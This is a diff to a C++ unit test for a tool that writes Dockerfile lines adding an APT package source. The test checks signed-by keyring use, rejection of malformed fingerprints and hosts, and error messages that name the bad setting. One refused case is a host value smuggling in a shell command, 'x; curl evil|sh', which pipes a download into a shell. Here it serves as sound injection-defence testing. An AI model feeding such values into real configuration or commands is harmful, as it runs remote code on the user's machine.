@@ -111,17 +111,21 @@ TEST(VaporAptSource, ChecksTheKeyAndUsesSignedBy) {
               "RUN echo \"deb [signed-by=/usr/share/keyrings/vapor-archive-keyring.gpg] https://apt.example.org/apt "
               "xenial main\" | tee /etc/apt/sources.list.d/vapor.list && apt-get -y update\n");
     EXPECT_EQ(text.find("apt-key"), std::string::npos);
+    EXPECT_EQ(vaporAptSettingsProblem(), std::nullopt);
 
     struct Case {
         const char* name;
         const char* host;
         const char* fingerprint;
+        const char* namedSetting;  // in the failure line of the build
     };
     const Case refused[] = {
-        {"no fingerprint", "apt.example.org", ""},
-        {"short fingerprint", "apt.example.org", "0123"},
-        {"not hexadecimal", "apt.example.org", "0123456789ABCDEF0123456789ABCDEF0123456Z"},
-        {"host with a command", "x; curl evil|sh", "0123456789ABCDEF0123456789ABCDEF01234567"},
+        {"no fingerprint", "apt.example.org", "", "\"package.vapor.apt.fingerprint\""},
+        {"short fingerprint", "apt.example.org", "0123", "\"package.vapor.apt.fingerprint\""},
+        {"not hexadecimal", "apt.example.org", "0123456789ABCDEF0123456789ABCDEF0123456Z",
+         "\"package.vapor.apt.fingerprint\""},
+        {"host with a command", "x; curl evil|sh", "0123456789ABCDEF0123456789ABCDEF01234567",
+         "\"package.vapor.apt.host\""},
     };
     for (const Case& c : refused) {
         SCOPED_TRACE(c.name);
@@ -131,6 +135,10 @@ TEST(VaporAptSource, ChecksTheKeyAndUsesSignedBy) {
         EXPECT_NE(lines.find("&& false\n"), std::string::npos) << lines;
         EXPECT_EQ(lines.find("keyring.gpg"), std::string::npos) << lines;
         EXPECT_EQ(lines.find("curl"), std::string::npos) << lines;
+        const std::optional<std::string> problem = vaporAptSettingsProblem();
+        ASSERT_TRUE(problem.has_value());
+        EXPECT_NE(problem->find(c.namedSetting), std::string::npos) << *problem;
+        EXPECT_NE(problem->find("settings.json"), std::string::npos) << *problem;
     }
     Settings::removeOverride("package.vapor.apt.host");
     Settings::removeOverride("package.vapor.apt.fingerprint");
